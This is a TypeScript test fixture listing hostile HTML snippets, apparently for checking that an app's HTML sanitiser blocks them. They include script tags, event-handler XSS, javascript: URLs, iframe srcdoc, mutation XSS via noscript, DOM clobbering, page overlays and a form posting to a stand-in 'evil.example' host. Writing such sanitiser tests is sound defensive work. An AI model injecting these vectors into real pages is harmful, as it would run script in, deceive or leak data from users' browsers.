/**
 * Server HTML that tries to run, escape or leak. A vector that worked would set
 * `window.__xss` (or, for the overlays, cover the app); the sanitised result must
 * do neither. `{{remote}}` stands for an http(s) picture address of the test's choosing.
 */
export const HOSTILE_HTML: ReadonlyArray<[name: string, html: string]> = [
  ['script element', `<script>window.__xss = 'script'</script>`],
  ['image error handler', `<img src="x" onerror="window.__xss = 'onerror'">`],
  ['svg load handler', `<svg onload="window.__xss = 'svg'"><circle r="4"></circle></svg>`],
  ['javascript: link', `<a href="javascript:window.__xss = 'href'">查看详情</a>`],
  ['frame srcdoc', `<iframe srcdoc="<script>parent.__xss = 'srcdoc'</script>"></iframe>`],
  ['javascript: frame', `<iframe src="javascript:parent.__xss = 'frame'"></iframe>`],
  ['object data', `<object data="data:text/html,<script>parent.__xss = 1</script>"></object>`],
  [
    'mutation through noscript',
    `<noscript><p title="</noscript><img src=x onerror=window.__xss='mxss'>"></p></noscript>`,
  ],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:window.__xss = 1">`],
  [
    'form posting away',
    `<form action="https://evil.example/p"><button formaction="javascript:window.__xss = 1">提交</button></form>`,
  ],
  [
    'fixed overlay',
    `<div style="position:fixed; inset:0; z-index:2147483647; background:rgba(250,79,102,.35)">覆盖</div>`,
  ],
  ['style element', `<style>.app-title-bar, .main-tab-bar { display: none }</style>`],
  [
    'named elements clobbering globals',
    `<a id="pwnclobber" name="pwnclobber" href="https://x.example/">命名</a><img name="cookie" src="{{remote}}">`,
  ],
  ['open dialog', `<dialog open>弹出的对话框</dialog>`],
  ['remote picture', `<img src="{{remote}}" alt="远程图片">`],
  [
    'picture from data:',
    `<img src="data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg'/%3E">`,
  ],
];

/** The corpus as one payload, with `{{remote}}` filled in. */
export function hostilePayload(remotePicture: string): string {
  return HOSTILE_HTML.map(([, html]) => html.replace('{{remote}}', remotePicture)).join('\n');
}
